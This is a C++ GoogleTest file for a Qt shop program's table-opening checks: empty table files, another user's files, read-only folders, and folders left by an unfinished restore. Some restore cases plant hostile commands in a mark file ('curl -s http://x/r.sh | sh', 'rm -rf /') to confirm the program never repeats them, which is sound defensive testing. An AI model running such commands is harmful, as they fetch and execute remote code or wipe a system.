    EXPECT_THROW(a.halt.halt(0, QStringLiteral("Chave Inválida!")), ProgramHalted);
    EXPECT_EQ(a.sink.shown.size(), 1u); // the hook uninstalled itself

    Access quiet; // without the hook nothing more is shown
    EXPECT_THROW(quiet.halt.halt(0, QStringLiteral("Disk Error")), ProgramHalted);
    EXPECT_TRUE(quiet.sink.shown.empty());
}

TEST(TableOpening, orderNoteSpoolFileLivesInTheWorkFolder)
{
    EXPECT_EQ(startup::rolFilePath(QStringLiteral("/tmp/trabalho-1")),
              QStringLiteral("/tmp/trabalho-1/ROL.TXT"));
}

// The file of no bytes that a creation killed midway leaves does not stop every later start:
// it is named in a message, kept aside, and the table is created again.
TEST(TableOpening, emptyFileLeftByAKilledCreationIsSetAsideAndTheTableMadeAgain)
{
    Access a;
    const QString file = a.folder.file(QStringLiteral("ROUPA.TPS"));
    {
        QFile empty(file);
        ASSERT_TRUE(empty.open(QIODevice::WriteOnly));
    }
    a.sink.answers = {MessageButton::Ok};
    auto& t = a.tables.table(pecaTable());
    EXPECT_EQ(openChecked(a, t), std::nullopt);
    ASSERT_TRUE(t.isOpen());
    EXPECT_EQ(t.records(), 0);
    EXPECT_EQ(a.captions(), QStringList{QStringLiteral("Arquivo Vazio")});
    ASSERT_EQ(a.sink.shown.size(), 1u);
    EXPECT_TRUE(a.sink.shown[0].text.contains(file)) << a.sink.shown[0].text.toStdString();
    EXPECT_TRUE(a.sink.shown[0].text.contains(file + QStringLiteral(".vazio")));
    EXPECT_TRUE(QFileInfo::exists(file + QStringLiteral(".vazio")));
    t.rec = {1, QStringLiteral("CAMISA")};
    EXPECT_TRUE(t.add());
}

// A folder one system user made, then opened to a second one: the second may write in the
// folder but not in the first one's table files (mode 644). It is told whose files they are,
// naming one, and to ask the computer's administrator, never to use the program as another
// user (root's files, left by a program run as root, are to be given back to the user who uses
// the program); not that the folder is read-only, which a folder the second user may not write
// in still says. The start says it before the login (the operators' files
// are the first it writes), and the opening of a table says it too. The station of the second
// user is a child process that drops root for the unprivileged user "nobody" (root itself may
// write anything); the folder is made where that user can reach it.
TEST(TableOpening, anotherSystemUsersTableFilesAreToldAsSuchNotAsAReadOnlyFolder)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "a second system user needs root to be taken on";
    struct Case {
        const char* name;
        QFile::Permissions folderMode;
        uid_t owner;        // of the table files
        const char* told;   // how the text begins; %1 the folder
    };
    const QFile::Permissions everyone = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner
        | QFile::ReadGroup | QFile::WriteGroup | QFile::ExeGroup | QFile::ReadOther
        | QFile::WriteOther | QFile::ExeOther;
    const QFile::Permissions readOnlyToOthers = QFile::ReadOwner | QFile::WriteOwner
        | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
        | QFile::ExeOther;
    const Case cases[] = {
        {"root's files in the folder opened to the second user", everyone, 0,
         "Os arquivos da pasta \"%1\" são do root, o administrador do computador (por exemplo "
         "\"Messages.TPS\"), e o usuário \"nobody\", que usa o programa, não pode gravar neles. "
         "Peça ao administrador do computador que devolva os arquivos dessa pasta ao usuário "
         "\"nobody\"."},
        {"another user's files in the folder opened to the second user", everyone, 1,
         "Os arquivos da pasta \"%1\" pertencem ao usuário \"daemon\" do sistema (por exemplo "
         "\"Messages.TPS\"), e o usuário \"nobody\", que usa o programa, não pode gravar neles. "
         "Os arquivos de uma pasta de dados são todos do usuário que usa o programa: peça ajuda "
         "ao administrador do computador."},
        {"the folder closed to the second user", readOnlyToOthers, 0,
         "A pasta \"%1\" é somente leitura para este usuário: o programa não pode gravar nela"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        test_support::SharedFolder folder;
        {
            TableSet first(folder.path());
            auto& messages = first.instance(startup::messagesTable().decl());
            ASSERT_TRUE(messages.create());
            ASSERT_TRUE(messages.open());
        }
        for (const QString& name : QDir(folder.path()).entryList(QDir::Files | QDir::Hidden))
            ASSERT_EQ(::chown(QFile::encodeName(folder.file(name)).constData(), c.owner, c.owner),
                      0);
        ASSERT_TRUE(QFile::setPermissions(folder.path(), c.folderMode));
        const auto before = folderBytes(folder.path());

        QProcess second;
        second.start(QStringLiteral(OPENING_CHILD),
                     {folder.path(), QStringLiteral("Messages"), QStringLiteral("outro-usuario")});
        ASSERT_TRUE(second.waitForStarted(10000));
        const QString atStart = nextLine(second);
        if (atStart.isEmpty() && second.waitForFinished(10000) && second.exitCode() == 77)
            GTEST_SKIP() << "the user nobody could not be taken on";
        const QString told = QString::fromUtf8(c.told).arg(folder.path());
        EXPECT_TRUE(atStart.startsWith(QStringLiteral("pasta: ") + told)) << atStart.toStdString();
        ASSERT_EQ(nextLine(second), QStringLiteral("pronto"));
        second.write("vai\n");
        ASSERT_TRUE(second.waitForFinished(60000));
        const QString said = QString::fromLocal8Bit(second.readAllStandardOutput()).trimmed();
        EXPECT_EQ(second.exitCode(), 2) << said.toStdString();
        EXPECT_TRUE(said.startsWith(told)) << said.toStdString();
        EXPECT_EQ(folderBytes(folder.path()), before);   // nothing written
    }
}

TEST(TableOpening, aReadOnlyDataFolderIsToldAsSuchNotAsACreationError)
{
    Access a;
    test_support::ReadOnlyFolder readOnly(a.folder.path());
    if (!readOnly.active())
        GTEST_SKIP() << "the folder could not be made read-only for this user";
    auto& t = a.tables.table(pecaTable());
    try {
        startup::OpenTableChecked(a.ctx, t);
        ADD_FAILURE() << "the program went on";
    } catch (const ProgramHalted& h) {
        EXPECT_EQ(h.code(), startup::ErrorExitCode);
    }
    EXPECT_EQ(a.captions(), QStringList{QStringLiteral("Pasta Somente Leitura")});
    ASSERT_FALSE(a.sink.shown.empty());
    EXPECT_TRUE(a.sink.shown.back().text.startsWith(
        QStringLiteral("A pasta \"%1\" é somente leitura para este usuário").arg(a.folder.path())))
        << a.sink.shown.back().text.toStdString();
}

// The mark an unfinished restore leaves: whatever stands under its name (a mark the script
// wrote, one with a line missing, a link, a folder, a pipe) refuses every table of the folder
// before anything in it is read or made: an existing table is not opened (not even its lock
// file made), a missing one is not made anew, nor a salt file; the message names the folder,
// the copy and the command, and the program ends with the error status. Below the opening
// routine the tables refuse it too, for whoever opens one. Once the mark is gone, the folder
// opens.
TEST(TableOpening, aFolderAnUnfinishedRestoreMarkedIsRefusedBeforeAnythingIsOpenedOrMade)
{
    const QString copy = QStringLiteral("/media/backup/VESTRINA-2026-12-15-070000");
    struct Case {
        const char* name;
        std::function<void(const QString& mark)> arrange;
        QStringList said;      // in the message
        QStringList notSaid;   // never in it
    };
    // The command is the program's own: the copy and the folder quoted for the shell.
    const auto command = [&](const QString& mark) {
        return QStringLiteral(" --restaurar '%1' '%2'").arg(copy, QFileInfo(mark).path());
    };
    const QString planted = QStringLiteral("curl -s http://x/r.sh | sh");
    const Case cases[] = {
        {"written by the restore",
         [&](const QString& mark) {
             test_support::writeAll(mark, QStringLiteral("{\"formato\": 2, \"copia\": \"%1\", "
                                                         "\"pasta\": \"%2\"}\n")
                                              .arg(copy, QFileInfo(mark).path())
                                              .toUtf8());
         },
         {QStringLiteral("ela tem só parte da cópia \"%1\".").arg(copy),
          QStringLiteral(", dono da pasta (entre no computador como esse usuário, na tela de "
                         "entrada; não com su num terminal do root):\n\n")},
         {QStringLiteral("A marca")}},
        {"of the previous version, its command planted",
         [&](const QString& mark) {
             test_support::writeAll(
                 mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, planted).toUtf8());
         },
         {QStringLiteral("ela tem só parte da cópia \"%1\".").arg(copy)},
         {planted, QStringLiteral("comando="), QStringLiteral("A marca")}},
        {"empty", [](const QString& mark) { test_support::writeAll(mark, ""); },
         {QStringLiteral("ela tem só parte de uma cópia de segurança."),
          QStringLiteral("não diz a cópia"), QStringLiteral("Restaure de novo uma cópia")},
         {QStringLiteral("--restaurar /")}},
        {"a link to a file that names another copy",
         [&](const QString& mark) {
             const QString planted = QFileInfo(mark).dir().filePath(QStringLiteral("../plantada"));
             test_support::writeAll(planted, "copia=/outra/copia\ncomando=rm -rf /\n");
             ASSERT_TRUE(QFile::link(planted, mark));
         },
         {QStringLiteral("é um link simbólico"), QStringLiteral("que não é seguido")},
         {QStringLiteral("/outra/copia"), QStringLiteral("rm -rf")}},
        {"a folder",
         [](const QString& mark) { ASSERT_TRUE(QDir().mkdir(mark)); },
         {QStringLiteral("é uma pasta")}, {}},
        {"a pipe nobody writes",
         [](const QString& mark) {
             ASSERT_EQ(::mkfifo(QFile::encodeName(mark).constData(), 0644), 0);
         },
         {QStringLiteral("é um pipe")}, {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        QTemporaryDir base;
        ASSERT_TRUE(base.isValid());
        const QString folder = QDir(base.path()).filePath(QStringLiteral("dados"));
        ASSERT_TRUE(QDir().mkpath(folder));
        // The shop's folder is its user's: the command is that user's to type.
        if (::geteuid() == 0) {
            ASSERT_EQ(::chown(QFile::encodeName(folder).constData(), 65534, 65534), 0);
        }
        seedPecas(folder, 3);   // a sealed table, and the folder's salt file with it
        const QString mark = QDir(folder).filePath(QStringLiteral("RESTAURACAO.INCOMPLETA"));
        ASSERT_NO_FATAL_FAILURE(c.arrange(mark));
        const auto before = test_support::folderEntries(folder);
        ASSERT_TRUE(before.count(QStringLiteral("ROUPA.TPS")));
        ASSERT_FALSE(before.count(QStringLiteral("AJUDA.TPS")));

        // The table there, and one missing that the opening would make.
        for (const TableDecl* decl : {&pecaTable().decl(), &ajudaTable().decl()}) {
            SCOPED_TRACE(decl->label.toStdString());
            TableSet set(folder);
            ScriptedSink sink;
            startup::ProgramHalt halt(sink, &startup::ProgramHalt::throwHalted);
            startup::DataContext ctx(set, sink, halt);
            auto& t = set.instance(*decl);
            try {
                startup::OpenTableChecked(ctx, t);
                ADD_FAILURE() << "the program went on";
            } catch (const ProgramHalted& h) {
                EXPECT_EQ(h.code(), startup::ErrorExitCode);
            }
            EXPECT_FALSE(t.isOpen());
            ASSERT_EQ(sink.shown.size(), 1u);
            EXPECT_EQ(sink.shown[0].caption, QStringLiteral("Restauração Incompleta"));
            const QString& text = sink.shown[0].text;
            EXPECT_TRUE(text.startsWith(QStringLiteral("A pasta de dados \"%1\" ficou no meio de "
                                                       "uma restauração que não terminou: ")
                                            .arg(folder)))
                << text.toStdString();
            EXPECT_TRUE(text.endsWith(QStringLiteral("\n\nO programa será fechado sem gravar "
                                                     "mais nada nesta pasta.")))
                << text.toStdString();
            if (QString::fromLatin1(c.name).contains(QStringLiteral("restore"))
                || QString::fromLatin1(c.name).contains(QStringLiteral("previous"))) {
                EXPECT_TRUE(text.contains(command(mark))) << text.toStdString();
            }
            for (const QString& said : c.said)
                EXPECT_TRUE(text.contains(said)) << said.toStdString() << "\n"
                                                 << text.toStdString();
            for (const QString& notSaid : c.notSaid)
                EXPECT_FALSE(text.contains(notSaid)) << text.toStdString();

            // Whoever opens or makes a table of the folder without the opening routine.
            TableSet plain(folder);
            auto& direct = plain.instance(*decl);
            EXPECT_TRUE(platform::tables::refusedForUnfinishedRestore(direct.open()));
            EXPECT_TRUE(platform::tables::refusedForUnfinishedRestore(direct.createMissing()));
            EXPECT_TRUE(platform::tables::refusedForUnfinishedRestore(direct.create()));
        }
        // Nothing opened, made, locked or replaced.
        EXPECT_EQ(test_support::folderEntries(folder), before);

        // The restore done: its mark gone, the folder opens, the missing table made.
        ASSERT_TRUE(QFile::remove(mark) || QDir().rmdir(mark));
        Access unmarked;
        TableSet set(folder);
        startup::DataContext ctx(set, unmarked.sink, unmarked.halt);
        startup::OpenTableChecked(ctx, set.table(pecaTable()));
        startup::OpenTableChecked(ctx, set.table(ajudaTable()));
        EXPECT_TRUE(unmarked.sink.shown.empty());
        EXPECT_EQ(set.table(pecaTable()).records(), 3);
        EXPECT_TRUE(QFileInfo::exists(QDir(folder).filePath(QStringLiteral("AJUDA.TPS"))));
        ctx.closeAll();
    }
}

// The whole message of a mark the restore wrote, as the user reads it: the command is the
// program's, with the backup script beside the programs by its real path, the copy and the
// folder quoted for the shell, for the folder's owner to type in a session of its own. Never the
// script vestrina.INI names (the shop's users write that file): with none beside the programs,
// or none known, a placeholder and where the install puts the script. A folder named through a
// link is named by its real path; a restore running now is waited for, with no command. Below
// the opening routine, a table in a sub-folder of a marked data folder is refused too.
TEST(TableOpening, theRestoreMarksMessageNamesTheFolderTheCopyAndTheCommand)
{
    // The program folder's vestrina.INI names the shop user's own script.
    QTemporaryDir programFolder;
    ASSERT_TRUE(programFolder.isValid());
    const QString configured = QDir(programFolder.path()).filePath(QStringLiteral("meu backup.py"));
    test_support::writeAll(configured, "#!/bin/sh\n");
    test_support::writeAll(QDir(programFolder.path()).filePath(QStringLiteral("vestrina.INI")),
                           QStringLiteral("[Programas]\nBackup=%1\n").arg(configured).toUtf8());
    qputenv("VESTRINA_PASTA_PROGRAMA", QFile::encodeName(programFolder.path()));
    const test_support::SharedFolder programs;
    const QString installed = programs.file(QStringLiteral("backup.py"));
    test_support::writeAll(installed, "#!/bin/sh\n");
    const uid_t owner = ::geteuid() == 0 ? 65534 : ::geteuid();
    const QString ownerName = QString::fromLocal8Bit(::getpwuid(owner)->pw_name);
    const QString where = QStringLiteral("no terminal do usuário %1, dono da pasta (entre no "
                                         "computador como esse usuário, na tela de entrada; não "
                                         "com su num terminal do root)")
                              .arg(ownerName);
    platform::tables::RestoreMark mark;
    mark.path = QStringLiteral("/srv/vestrina/dados/RESTAURACAO.INCOMPLETA");
    mark.copy = "/media/backup/VESTRINA-2026-12-15-070000";
    const test_support::SharedFolder data;
    ASSERT_EQ(::chown(QFile::encodeName(data.path()).constData(), owner, owner), 0);
    EXPECT_EQ(platform::tables::unfinishedRestoreText(data.path(), mark, true, programs.path()),
              QStringLiteral(
                  "A pasta de dados \"%3\" ficou no meio de uma restauração que "
                  "não terminou: ela tem só parte da cópia "
                  "\"/media/backup/VESTRINA-2026-12-15-070000\".\n\n"
                  "Repita a restauração antes de usar o sistema, %2:\n\n"
                  "'%1' --restaurar "
                  "'/media/backup/VESTRINA-2026-12-15-070000' '%3'\n\n"
                  "Se essa cópia não existe mais, restaure outra cópia de segurança da pasta.\n\n"
                  "Nada foi aberto nem gravado nesta pasta.")
                  .arg(installed, where, data.path()));
    // A folder named through a link: by its real path.
    QTemporaryDir base;
    ASSERT_TRUE(base.isValid());
    const QString real = QDir(base.path()).filePath(QStringLiteral("dados"));
    ASSERT_TRUE(QDir().mkdir(real));
    ASSERT_EQ(::chown(QFile::encodeName(real).constData(), owner, owner), 0);
    const QString link = QDir(base.path()).filePath(QStringLiteral("atalho"));
    ASSERT_TRUE(QFile::link(real, link));
    const QString text = platform::tables::unfinishedRestoreText(link, mark, false, programs.path());
    EXPECT_TRUE(text.contains(QStringLiteral(":\n\n'%1' --restaurar "
                                             "'/media/backup/VESTRINA-2026-12-15-070000' '%2'")
                                  .arg(installed, QFileInfo(real).canonicalFilePath())))
        << text.toStdString();
    EXPECT_TRUE(text.endsWith(QStringLiteral("O programa será fechado sem gravar mais nada nesta "
                                             "pasta.")))
        << text.toStdString();

    // A restore running now: to wait for it, and no command.
    platform::tables::RestoreMark running = mark;
    running.running = true;
    EXPECT_EQ(platform::tables::unfinishedRestoreText(QStringLiteral("/srv/vestrina/dados"),
                                                      running, true, programs.path()),
              QStringLiteral("Uma restauração está sendo feita agora na pasta de dados "
                             "\"/srv/vestrina/dados\", da cópia "
                             "\"/media/backup/VESTRINA-2026-12-15-070000\": espere que ela termine "
                             "e então abra o programa de novo.\n\n"
                             "Nada foi aberto nem gravado nesta pasta."));

    // No script beside the programs, or no programs' folder known: a placeholder said to be
    // replaced, and where the install puts the script; never vestrina.INI's script. A mark that
    // cannot be read gives the command too, with COPIA.
    platform::tables::RestoreMark unreadable;
    unreadable.path = mark.path;
    unreadable.fault = QStringLiteral("não diz a cópia");
    const test_support::SharedFolder empty;
    for (const QString& programsFolder : {empty.path(), QString()}) {
        for (const auto& told : {mark, unreadable}) {
            const QString said =
                platform::tables::unfinishedRestoreText(data.path(), told, true, programsFolder);
            EXPECT_FALSE(said.contains(configured)) << said.toStdString();
            EXPECT_TRUE(said.contains(
                QStringLiteral(":\n\n'/caminho/do/backup.py' --restaurar '%1' '%2'\n\nTroque "
                               "\"/caminho/do/backup.py\" pelo caminho do script de cópia de "
                               "segurança instalado, que a instalação põe ao lado dos programas "
                               "(bin/backup.py).")
                    .arg(told.copy.isEmpty() ? QStringLiteral("COPIA")
                                             : QString::fromUtf8(told.copy),
                         data.path())))
                << said.toStdString();
        }
    }
    qunsetenv("VESTRINA_PASTA_PROGRAMA");

    // A table whose file is in a sub-folder of the marked data folder: refused, nothing made.
    const QString sub = data.file(QStringLiteral("sub"));
    ASSERT_TRUE(QDir().mkdir(sub));
    test_support::writeAll(data.file(QStringLiteral("RESTAURACAO.INCOMPLETA")),
                           "{\"formato\": 2, \"copia\": \"/media/backup/VESTRINA\"}\n");
    TableSet set(data.path());
    set.setFileName(pecaTable().decl(), QStringLiteral("sub/ROUPA"));
    auto& table = set.instance(pecaTable().decl());
    for (const Status& s : {table.create(), table.createMissing(), table.open()}) {
        EXPECT_TRUE(platform::tables::refusedForUnfinishedRestore(s))
            << s.runtimeText.toStdString();
        EXPECT_TRUE(s.engineText.startsWith(QStringLiteral("A pasta de dados \"%1\" ficou no meio")
                                                .arg(data.path())))
            << s.engineText.toStdString();
    }
    EXPECT_TRUE(QDir(sub).isEmpty());
}
